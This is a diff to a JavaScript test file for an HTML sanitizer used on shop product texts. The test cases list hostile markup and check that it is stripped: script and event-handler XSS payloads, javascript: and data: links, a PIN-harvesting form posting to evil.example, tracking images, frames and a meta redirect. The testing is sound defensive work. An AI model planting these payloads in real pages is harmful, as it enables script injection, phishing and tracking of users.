@@ -18,9 +18,43 @@ describe('back-end markup', () => {
 
   it('drops scripts and handlers but keeps plain markup', () => {
     const html = backEndHtml('&lt;p onclick="x()"&gt;Maki&lt;/br&gt;&lt;img src=x onerror=alert(1)&gt;&lt;script&gt;alert(1)&lt;/script&gt;&lt;/p&gt;');
-    expect(html).not.toMatch(/script|onerror|onclick/);
-    expect(html).toContain('<p>Maki<br><img src="x"></p>');
+    expect(html).toBe('<p>Maki<br></p>');
     expect(sanitizeHtml(null)).toBe('');
+  });
+
+  // What a hostile text could do with the markup, and what is left of it.
+  it.each([
+    ['a style sheet', '<style>body{visibility:hidden}</style><p>Maki</p>', '<p>Maki</p>'],
+    ['a style attribute', '<p style="position:fixed;inset:0;z-index:9999">Maki</p>', '<p>Maki</p>'],
+    ['a fixed full-screen layer', '<div class="fixed-full z-max" style="position:fixed;inset:0">Gjöf!</div>', 'Gjöf!'],
+    ['a positioning class', '<b class="absolute-top fullscreen">Tilboð</b>', '<b>Tilboð</b>'],
+    ['a form posting off-site', '<form action="https://evil.example/pin" method="post"><input name="pin" placeholder="PIN"><button>Senda</button></form>', 'Senda'],
+    ['a lone input', '<p>PIN: <input type="password" name="pin"></p>', '<p>PIN: </p>'],
+    ['a frame', '<iframe src="https://evil.example/"></iframe><p>Maki</p>', '<p>Maki</p>'],
+    ['a remote picture', '<img src="https://evil.example/track.png"><p>Maki</p>', '<p>Maki</p>'],
+    ['a picture by srcset', '<picture><source srcset="https://evil.example/a.png"></picture>x', 'x'],
+    ['a background by SVG', '<svg><image href="https://evil.example/a.png"/></svg>x', 'x'],
+    ['a script link', '<a href="javascript:alert(1)">Smelltu</a>', '<a>Smelltu</a>'],
+    ['a data link', '<a href="data:text/html,<script>alert(1)</script>">Smelltu</a>', '<a>Smelltu</a>'],
+    ['a relative link', '<a href="/login?next=//evil.example">Innskráning</a>', '<a>Innskráning</a>'],
+    ['a link with its own target and handler', '<a href="https://velmo.is/" target="_self" onclick="steal()">Velmo</a>', '<a href="https://velmo.is/" target="_blank" rel="noopener noreferrer">Velmo</a>'],
+    ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">x', 'x'],
+    ['a base address', '<base href="https://evil.example/">x', 'x'],
+    ['a stylesheet link', '<link rel="stylesheet" href="https://evil.example/a.css">x', 'x'],
+    ['a named element', '<p id="q-app" name="cookie" data-x="1" aria-hidden="true">x</p>', '<p>x</p>'],
+  ])('leaves nothing of %s', (_case, hostile, left) => {
+    expect(sanitizeHtml(hostile)).toBe(left);
+  });
+
+  it.each([
+    ['<p>Lax, <b>avókadó</b> og <i>rjómaostur</i>.</p>'],
+    ['<p>Tvær línur<br>hér</p>'],
+    ['<ul><li>Maki</li><li>Nigiri</li></ul><ol><li>Fyrst</li></ol>'],
+    ['<strong>Nýtt</strong> <em>í dag</em>'],
+    ['<a href="mailto:velmo@velmo.is" target="_blank" rel="noopener noreferrer">Skrifaðu okkur</a>'],
+    ['<a href="tel:+3545551234" target="_blank" rel="noopener noreferrer">Hringdu</a>'],
+  ])('keeps what a product text needs: %s', (markup) => {
+    expect(sanitizeHtml(markup)).toBe(markup);
   });
 });
 
